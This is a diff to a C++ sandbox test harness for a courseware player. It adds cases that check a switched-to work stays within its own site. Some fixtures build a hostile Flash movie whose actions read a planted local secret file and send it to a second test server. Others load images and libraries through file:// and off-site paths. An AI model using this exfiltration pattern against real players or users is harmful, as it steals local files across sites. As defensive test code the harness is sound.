@@ -24,6 +24,8 @@
 
 namespace hostile {
 
+const char kSecret[] = "KEY-7c41e9-NOT-FOR-SITES";
+
 namespace {
 
 std::string Text(const std::vector<uint8_t>& bytes) { return std::string(bytes.begin(), bytes.end()); }
@@ -243,8 +245,8 @@ std::string LoadEach(const std::string& cls, const std::string& method, const st
 }
 
 // A material library (a compound file): "BaseInfo" and one item, "Image\\sun.bmp", a
-// picture of 2 x 2 pixels; empty when it cannot be made.
-std::string SmallLibrary()
+// picture of 2 x 2 pixels of the grey shade; empty when it cannot be made.
+std::string SmallLibrary(char shade = '\x7F')
 {
     char path[] = "/tmp/hostile-libXXXXXX";
     const int fd = mkstemp(path);
@@ -271,7 +273,7 @@ std::string SmallLibrary()
             std::string bmp = "BM";
             bmp += std::string("\x46\0\0\0\0\0\0\0\x36\0\0\0\x28\0\0\0\x02\0\0\0\x02\0\0\0\x01\0\x18\0", 28);
             bmp += std::string(24, '\0');
-            bmp += std::string(16, '\x7F');
+            bmp += std::string(16, shade);
             put(images, u"sun.bmp", bmp);
             images->Commit(STGC_DEFAULT);
             images->Release();
@@ -363,6 +365,89 @@ Site Replay()
     s.work = "/课件/录像.vzv";
     s.mode = "PlayVideo";
     s.Put(s.work, "ProjectFile=作品.xzv\r\nVideoFile=视频.avi\r\nLayout=LEFT\r\n");
+    return s;
+}
+
+// A 24-bit BMP of 4 x 4 pixels of one colour (RGB).
+std::string SolidBmp(uint32_t rgb)
+{
+    std::string bmp = "BM";
+    bmp += std::string("\x76\0\0\0\0\0\0\0\x36\0\0\0\x28\0\0\0\x04\0\0\0\x04\0\0\0\x01\0\x18\0", 28);
+    bmp += std::string(24, '\0');
+    for (int i = 0; i < 16; ++i)
+        bmp += {static_cast<char>(rgb & 0xFF), static_cast<char>((rgb >> 8) & 0xFF), static_cast<char>(rgb >> 16)};
+    return bmp;
+}
+
+std::string ImageObject(const std::string& name, int i, const std::string& material)
+{
+    const int x = 10 + (i % 8) * 90, y = 10 + (i / 8) * 70;
+    return Object("Zaventa.Image", name, x, y, x + 80, y + 60,
+                  "<MaterialSource><ELEMENT0>" + material + "</ELEMENT0></MaterialSource><SizeStyle>1</SizeStyle>");
+}
+
+// Actions of a movie loading the address with a new object of the class (LoadVars or XML),
+// whose onData sends what came to the other site and to the movie's own.
+std::string LoadAndSend(const std::string& cls, const std::string& address, const std::string& otherSite)
+{
+    auto send = [](const std::string& to) {
+        return "push \"" + to + "\", \"d\"\ngetvariable\nadd2\npush 1, 0, \"LoadVars\"\nnewobject\n"
+               "push \"load\"\ncallmethod\npop\n";
+    };
+    return "push 0, \"" + cls + "\"\nnewobject\nstoreregister 1\npop\npush r:1, \"onData\"\nfunction - d\n" +
+           send(otherSite + "/偷?d=") + send("日志.txt?d=") + "end\nsetmember\npush \"" + address +
+           "\", 1, r:1, \"load\"\ncallmethod\npop\n";
+}
+
+// The objects of a work that tries to reach beyond its site: a movie loading this machine's
+// secret and another site's, pictures and library items of this machine and of the other
+// site. Its movie is 偷.swf beside it.
+std::string ReachingObjects(const Outside& o)
+{
+    const std::string key = o.localDir + "/钥匙.txt";
+    std::string objects = ImageObject("本机图", 0, o.localDir + "/本机.bmp") +
+                          ImageObject("文件图", 1, "file://" + o.localDir + "/本机.bmp") +
+                          ImageObject("他站图", 2, o.otherSite + "/本机.bmp") +
+                          ImageObject("本机库图", 3, "OLEBase://" + o.localDir + "/本机库.zvb;Image\\sun.bmp") +
+                          ImageObject("他站库图", 4, "OLEBase://" + o.otherSite + "/本机库.zvb;Image\\sun.bmp") +
+                          FlashObject("偷", 8, "偷.swf");
+    return objects;
+}
+
+std::string ReachingMovie(const Outside& o)
+{
+    const std::string key = o.localDir + "/钥匙.txt";
+    return Movie({"stop\n" + LoadAndSend("LoadVars", "file://" + key, o.otherSite) +
+                  LoadAndSend("LoadVars", key, o.otherSite) + LoadAndSend("XML", "file://" + key, o.otherSite) +
+                  LoadAndSend("LoadVars", o.otherSite + "/钥匙.txt", o.otherSite)});
+}
+
+// A work at from whose page switches to the work name names, which lies at to: a work of
+// the site that tries to reach beyond it.
+Site SwitchReaching(const std::string& from, const std::string& name, const std::string& to)
+{
+    Site s;
+    s.work = from;
+    s.Put(from, PageWork("", "ExecSysMethod('ChangeProject', '" + name + "')"));
+    s.reachOut = [to](Site& site, const Outside& o) {
+        site.Put(to, PageWork(ReachingObjects(o)));
+        site.Put(to.substr(0, to.rfind('/') + 1) + "偷.swf", ReachingMovie(o));
+    };
+    return s;
+}
+
+// A work at from switching by name to the work at to, which shows a picture (blue) and a
+// library item (grey) named beside it.
+Site SwitchHonest(const std::string& from, const std::string& name, const std::string& to)
+{
+    Site s;
+    s.work = from;
+    s.Put(from, PageWork("", "ExecSysMethod('ChangeProject', '" + name + "')"));
+    const std::string folder = to.substr(0, to.rfind('/') + 1);
+    s.Put(folder + "图/蓝.bmp", SolidBmp(0x0000FF));
+    s.Put(folder + "素材.zvb", SmallLibrary());
+    s.Put(to, PageWork(ImageObject("蓝", 0, "图/蓝.bmp") + ImageObject("库图", 1, "OLEBase://素材.zvb;Image\\sun.bmp")));
+    s.shows = {0x0000FF, 0x7F7F7F};
     return s;
 }
 
@@ -731,6 +816,31 @@ std::vector<Row> MakeRows()
                         s.PutPadded("/课件/视频.avi", "", 200u << 20);
                         return s;
                     }});
+    // Switching works: the work switched to keeps to the site it came from.
+    rows.push_back({"switch-bare-reaching", "a work at the site's root switching by a bare name to a work reaching "
+                    "for this machine's files and another site", 20, kMb, kCpu,
+                    [] { return SwitchReaching("/a.xzv", "b.xzv", "/b.xzv"); }});
+    rows.push_back({"switch-up-reaching", "a work in a folder switching by ../ to a work reaching beyond its site", 20,
+                    kMb, kCpu, [] { return SwitchReaching("/课件/a.xzv", "../乙/b.xzv", "/乙/b.xzv"); }});
+    rows.push_back({"switch-off-site", "a work switching to a work of this machine, by address and by path, and to "
+                    "one of another site", 20, kMb, kCpu, [] {
+                        Site s;
+                        s.reachOut = [](Site& site, const Outside& o) {
+                            site.Put(site.work, PageWork("", "ExecSysMethod('ChangeProject', 'file://" + o.localDir +
+                                                                 "/本机.xzv') ExecSysMethod('ChangeProject', '" +
+                                                                 o.localDir + "/本机.xzv') ExecSysMethod("
+                                                                 "'ChangeProject', '" + o.otherSite + "/本机.xzv')"));
+                        };
+                        return s;
+                    }});
+    rows.push_back({"switch-honest-root", "a work at the site's root switching by a bare name", 20, kMb, kCpu,
+                    [] { return SwitchHonest("/起点.xzv", "终点.xzv", "/终点.xzv"); }});
+    rows.push_back({"switch-honest-dot", "a work switching by ./ to a work beside it", 20, kMb, kCpu,
+                    [] { return SwitchHonest("/课件/起点.xzv", "./终点.xzv", "/课件/终点.xzv"); }});
+    rows.push_back({"switch-honest-sub", "a work switching to a work in a folder below it", 20, kMb, kCpu,
+                    [] { return SwitchHonest("/课件/起点.xzv", "第二课/终点.xzv", "/课件/第二课/终点.xzv"); }});
+    rows.push_back({"switch-honest-up", "a work switching by ../ to a work a folder up", 20, kMb, kCpu,
+                    [] { return SwitchHonest("/课件/起点.xzv", "../终点.xzv", "/终点.xzv"); }});
     return rows;
 }
 
@@ -824,11 +934,27 @@ std::string PageWork(const std::string& objects, const std::string& enterScript)
 Played Play(const Row& row, const std::string& bin, const std::string& scratch, bool measure)
 {
     Played p;
-    const Site site = row.build();
-    nettest::HttpTestServer server;
-    for (const auto& [path, response] : site.files) server.Set(Escaped(text::GbkToUtf8(path)), response);
+    Site site = row.build();
     const std::string dir = scratch + "/" + row.name;
     mkdir(dir.c_str(), 0700);
+    nettest::HttpTestServer other;
+    if (site.reachOut) {
+        const std::string local = dir + "/" + text::GbkToUtf8("本机");
+        mkdir(local.c_str(), 0700);
+        const Outside outside{other.Url(""), text::Utf8ToGbk(local)};
+        auto write = [&](const char* name, const std::string& bytes) {
+            std::ofstream(local + "/" + text::GbkToUtf8(name), std::ios::binary) << bytes;
+            other.Set(Escaped("/" + text::GbkToUtf8(name)), {200, bytes, "", false});
+        };
+        write("钥匙.txt", std::string("钥匙=") + kSecret);
+        write("本机.bmp", SolidBmp(kLocalColour));
+        write("本机库.zvb", SmallLibrary(static_cast<char>(kLocalLibraryColour & 0xFF)));
+        write("本机.xzv", PageWork(ImageObject("本机图", 0, "本机.bmp") +
+                                   ImageObject("本机库图", 1, "OLEBase://本机库.zvb;Image\\sun.bmp")));
+        site.reachOut(site, outside);
+    }
+    nettest::HttpTestServer server;
+    for (const auto& [path, response] : site.files) server.Set(Escaped(text::GbkToUtf8(path)), response);
     p.frames = dir + "/frames";
     const std::string host = bin + "/bin/zvxhost";
     const std::string url = server.Url(text::GbkToUtf8(site.work));  // as a user types it
@@ -883,7 +1009,24 @@ Played Play(const Row& row, const std::string& bin, const std::string& scratch, 
     p.out = read(out);
     p.err = read(err);
     if (measure) ReadTimes(times, &p);
+    if (site.reachOut) {
+        p.otherRequests = other.Requests().size();
+        for (const auto& seen : server.SeenRequests())
+            if ((seen.path + seen.body).find(kSecret) != std::string::npos) p.leaked = true;
+    }
     return p;
+}
+
+std::vector<std::string> FrameFiles(const Played& played)
+{
+    std::vector<std::string> files;
+    if (DIR* d = opendir(played.frames.c_str())) {
+        while (dirent* e = readdir(d))
+            if (std::strncmp(e->d_name, "frame-", 6) == 0) files.push_back(played.frames + "/" + e->d_name);
+        closedir(d);
+    }
+    std::sort(files.begin(), files.end());
+    return files;
 }
 
 }  // namespace hostile
